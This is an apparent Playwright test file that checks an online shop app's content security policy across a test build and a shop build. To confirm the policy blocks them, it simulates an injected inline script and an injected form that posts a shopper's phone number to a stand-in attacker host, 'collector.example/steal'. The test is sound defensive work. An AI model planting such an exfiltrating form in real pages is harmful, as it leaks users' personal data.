/*
 * Checks the content security policy that the app's pages carry in a meta tag, for the test build
 * under the relative address and for the shop build under SHOP_APP. The tests read the policy as
 * text, or let the browser enforce it and collect the violations it reports. Request routing and
 * violation recording are both set up before the first page.goto, because they must be in place
 * when the page starts loading. For the shop build, requests to its real hosts are answered by the
 * demo back end, while the page itself still sees the real addresses, so the policy is tested
 * against those.
 */
import { Page } from '@playwright/test';
import { collectPageErrors, DEMO_API, expect, storeLogin, test, waitForShell } from './support';

/** Where the run serves the shop build, `npm run build` (playwright.config.ts). */
const SHOP_APP = 'http://localhost:4298';

/**
 * The shop's hosts, which the shop build talks to, and the demo back end's stand-ins for them,
 * where the test build's settings (src/environments/demo-settings.ts) put them.
 */
const STAND_INS: Record<string, string> = {
  'https://api.korvelbd.com': DEMO_API,
  'https://cdn.korvelbd.com': `${DEMO_API}/files`,
  'https://api.ipify.org': `${DEMO_API}/ip`,
  'https://connect.facebook.net': `${DEMO_API}/fb`,
  'https://www.openstreetmap.org': `${DEMO_API}/map`,
};

/**
 * One securitypolicyviolation event, cut down to plain strings so that page.evaluate can hand it
 * over. For an inline script blocked is the word 'inline', otherwise it is an address.
 */
interface Violation {
  directive: string;
  blocked: string;
}

/**
 * Call this before page.goto: an init script runs only in documents loaded afterwards, ahead of
 * their own scripts. Each new document starts with an empty list, so the returned function reports
 * what the current document has recorded so far.
 */
async function watchViolations(page: Page): Promise<() => Promise<Violation[]>> {
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    (window as unknown as { cspViolations: typeof seen }).cspViolations = seen;
    document.addEventListener('securitypolicyviolation', (e) => seen.push({ directive: e.violatedDirective, blocked: e.blockedURI }));
  });
  return () => page.evaluate(() => (window as unknown as { cspViolations: Violation[] }).cspViolations);
}

/**
 * Answers the requests that the page's policy lets out to the shop's hosts from the demo back end, so
 * the shop build runs on seeded data, and refuses any request for another host. Returns the addresses
 * asked of the shop's hosts and of any other.
 */
async function standInForShopHosts(page: Page): Promise<{ shop: string[]; elsewhere: string[] }> {
  const asked = { shop: [] as string[], elsewhere: [] as string[] };
  // Takes http and https requests unless the host is localhost followed by a colon or slash, so
  // both builds and the demo back end on localhost are reached directly.
  await page.route(/^https?:\/\/(?!localhost[:/])/, async (route) => {
    const url = new URL(route.request().url());
    const standIn = STAND_INS[url.origin];
    if (!standIn) {
      asked.elsewhere.push(url.href);
      return route.abort('blockedbyclient');
    }
    asked.shop.push(url.href);
    // A path of /products/a.jpg?w=2 on the CDN host becomes /files/products/a.jpg?w=2 on the demo
    // back end. A bare / is dropped, so the address ends exactly as STAND_INS writes it, followed
    // by any query.
    const response = await route.fetch({ url: standIn + (url.pathname === '/' ? '' : url.pathname) + url.search });
    // The shop's back end allows the shop's pages; the demo one names only the local origins it knows.
    await route.fulfill({ response, headers: { ...response.headers(), 'access-control-allow-origin': SHOP_APP } });
  });
  return asked;
}

/** The page's policy, directive by directive, without trailing slashes, so that path prefixes compare alike. */
async function policyOf(page: Page): Promise<Record<string, string[]>> {
  const policy = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
  // A semicolon at the end of the policy yields an empty piece, which the filter removes because
  // its name is an empty string.
  const directives = policy.split(';').map((d) => d.trim().split(/\s+/)).filter(([name]) => name);
  return Object.fromEntries(directives.map(([name, ...sources]) => [name, sources.map((s) => s.replace(/\/$/, ''))]));
}

test.describe('content security policy', () => {
  test('the start page carries the policy for scripts, connections and pictures', async ({ page }) => {
    await page.goto('/');
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    // The closing semicolon is part of the expected text, so a further source at the end of the
    // directive fails the check.
    expect(policy).toContain(`script-src 'self' ${DEMO_API}/fb/;`);
    expect(policy).toContain(`img-src 'self' data: blob: ${DEMO_API}/files/;`);
    expect(policy).toMatch(/connect-src 'self' [^;]*localhost:3999/);
    expect(policy).toContain("form-action 'self'");
    expect(policy).not.toContain('unsafe-eval');
  });

  test('the app runs under it with no violation, logged in, across screens', async ({ page, demo }) => {
    const violations = await watchViolations(page);
    const { token } = await demo.login('8801712345678');
    await storeLogin(page, token, new Date(Date.now() + 3_600_000));
    await page.goto('/');
    await waitForShell(page);
    await expect(page.locator('ion-badge')).toHaveText('3');
    for (const label of ['Categories', 'Cart', 'Profile', 'Home']) await page.locator('ion-tab-button', { hasText: label }).click();
    await page.goto('/no-such-page');
    await expect(page.getByRole('link', { name: 'Back Home' })).toBeVisible();
    // Lets late requests finish first, so that a violation they cause is already in the list when
    // it is read.
    await page.waitForLoadState('networkidle');
    expect(await violations()).toEqual([]);
  });

});

for (const build of [
  { name: 'test build', start: '/' },
  { name: 'shop build', start: `${SHOP_APP}/` },
]) {
  test(`the ${build.name} refuses an injected inline script`, async ({ page }) => {
    await standInForShopHosts(page);
    const violations = await watchViolations(page);
    await page.goto(build.start);
    await waitForShell(page);
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.injected = true';
      document.body.appendChild(script);
    });
    expect(await page.evaluate(() => (window as unknown as { injected?: boolean }).injected)).toBeUndefined();
    // The event is delivered after the script was refused, hence the poll. Browsers may name the
    // directive script-src or script-src-elem, and the pattern accepts both.
    await expect.poll(violations).toContainEqual(expect.objectContaining({ directive: expect.stringMatching(/^script-src/), blocked: 'inline' }));
  });

  test(`the ${build.name} sends no form to another site`, async ({ page }) => {
    const asked = await standInForShopHosts(page);
    const violations = await watchViolations(page);
    await page.goto(build.start);
    await waitForShell(page);
    const start = page.url();
    // What an injected form would do with a shopper's typing: post it elsewhere.
    await page.evaluate(() => {
      const form = document.createElement('form');
      form.method = 'post';
      form.action = 'https://collector.example/steal';
      form.innerHTML = '<input type="hidden" name="phone" value="01712345678">';
      document.body.appendChild(form);
      form.submit();
    });
    await expect.poll(violations).toContainEqual({ directive: 'form-action', blocked: expect.stringMatching(/^https:\/\/collector\.example/) });
    // Checked after the violation has arrived: by then the browser has refused the submission, so
    // an unchanged address is a real result and not merely an early look.
    expect(page.url()).toBe(start);
    expect(asked.elsewhere).toEqual([]);
  });
}

test.describe("the shop build's policy", () => {
  test("is the test build's, with the shop's own hosts in place of the demo back end", async ({ page }) => {
    await standInForShopHosts(page);
    await page.goto(`${SHOP_APP}/`);
    const shop = await policyOf(page);
    await page.goto('/');
    const testBuild = await policyOf(page);
    // Sources found in STAND_INS are swapped and others, such as 'self' or data:, stay as they
    // are. The lookup needs policyOf to have cut the trailing slash, since the keys have none.
    // Source order within a directive counts in the comparison below.
    const inTestBuild = Object.fromEntries(Object.entries(shop).map(([name, sources]) => [name, sources.map((s) => STAND_INS[s] ?? s)]));
    expect(inTestBuild).toEqual(testBuild);
  });

  test('lets the shop build run, logged in, across screens, with no violation and no request elsewhere', async ({ page, demo }) => {
    const asked = await standInForShopHosts(page);
    const violations = await watchViolations(page);
    const errors = collectPageErrors(page);
    const { token } = await demo.login('8801712345678');
    await storeLogin(page, token, new Date(Date.now() + 3_600_000));
    await page.goto(`${SHOP_APP}/`);
    await waitForShell(page);
    await expect(page.locator('ion-badge')).toHaveText('3');
    for (const label of ['Categories', 'Cart', 'Profile', 'Home']) await page.locator('ion-tab-button', { hasText: label }).click();
    await page.goto(`${SHOP_APP}/products/handmade-leather-chappal`);
    // The picture's src keeps the CDN address although the demo back end supplies the file, so
    // img-src is tried with the real host.
    await expect(page.locator('app-product-details .gallery img.slide').first()).toHaveAttribute('src', /^https:\/\/cdn\.korvelbd\.com\/products\/handmade-leather-chappal-/);
    await page.waitForLoadState('networkidle');

    expect(await violations()).toEqual([]);
    expect(errors).toEqual([]);
    expect(asked.elsewhere).toEqual([]);
    // Other shop requests may occur in any order, but these three kinds must be among them;
    // otherwise the empty lists above could come from a page that asked for nothing.
    expect(asked.shop).toEqual(
      expect.arrayContaining([
        expect.stringMatching(/^https:\/\/api\.korvelbd\.com\/api\//),
        expect.stringMatching(/^https:\/\/cdn\.korvelbd\.com\/./),
        'https://connect.facebook.net/en_US/sdk.js',
      ]),
    );
  });
});
